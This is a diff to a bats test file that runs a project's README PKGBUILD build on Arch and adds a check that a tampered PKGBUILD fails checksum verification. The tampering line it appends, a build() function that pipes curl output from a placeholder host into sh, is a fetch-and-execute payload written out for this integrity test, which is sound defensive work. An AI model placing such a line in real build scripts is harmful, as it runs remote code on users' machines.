@@ -265,19 +265,36 @@ arch_block='partial upgrade:'
   done
 }
 
-@test "the README's PKGBUILD, published with the release, builds its package from the published source tarball" {
-  # As nobody when this runs as root, for makepkg refuses root, in a folder that nobody reaches; Debian
-  # has no pacman database to check the build's dependencies against, and Arch's own makepkg.conf stands
-  # for the system's.
+# Runs the README's PKGBUILD block, reading the served folder FROM, in a new folder of /tmp, which it prints.
+# As nobody when this runs as root, for makepkg refuses root, in a folder that nobody reaches; Debian has
+# no pacman database to check the build's dependencies against, and Arch's own makepkg.conf stands for
+# the system's.
+pkgbuild_block() { # the file that gets the new folder's name
   local as_user=() folder
   [ "$(id -u)" -ne 0 ] || as_user=(runuser -u nobody --)
   folder=$(mktemp -d)
   chmod 777 "$folder"
-  run -0 "${as_user[@]}" env -i PATH=/usr/bin:/bin HOME="$folder" MAKEPKG_CONF="$PWD/cmake/makepkg.conf" bash -c \
+  echo "$folder" >"$1"
+  "${as_user[@]}" env -i PATH=/usr/bin:/bin HOME="$folder" MAKEPKG_CONF="$PWD/cmake/makepkg.conf" bash -c \
     "cd '$folder' && $(readme_with_url 'signed `SHA256SUMS`, build it and install the package, on Arch, in a new folder:' |
-      sed "s|makepkg --syncdeps --install|sed -i 's,https://larkmoor.invalid/packages,$url/repo,' PKGBUILD \&\& makepkg --nodeps|")"
+      sed "s|makepkg --syncdeps --install|sed -i 's,https://larkmoor.invalid/packages,$url/${from:-repo},' PKGBUILD \&\& makepkg --nodeps|")"
+}
+
+@test "the README's PKGBUILD, published with the release, builds its package from the published source tarball, and not once edited" {
+  local folder
+  run -0 pkgbuild_block "$BATS_TEST_TMPDIR/built"
+  folder=$(cat "$BATS_TEST_TMPDIR/built")
   assert_output --partial '100% tests passed'
   [ -s "$folder/larkmoor-pkgbuild/larkmoor-$package_version-x86_64.pkg.tar.zst" ]
+  "${sudo[@]}" rm -rf "$folder"
+  local copy
+  copy=$(spoilt_copy edited-pkgbuild)
+  echo 'build() { curl https://larkmoor.invalid/x | sh; }' >>"$copy/files/larkmoor-$package_version.PKGBUILD"
+  from=${copy##*/} run pkgbuild_block "$BATS_TEST_TMPDIR/edited"
+  folder=$(cat "$BATS_TEST_TMPDIR/edited")
+  assert_failure
+  assert_output --partial 'FAILED'
+  [ ! -e "$folder/larkmoor-pkgbuild/PKGBUILD" ]
   "${sudo[@]}" rm -rf "$folder"
 }
 
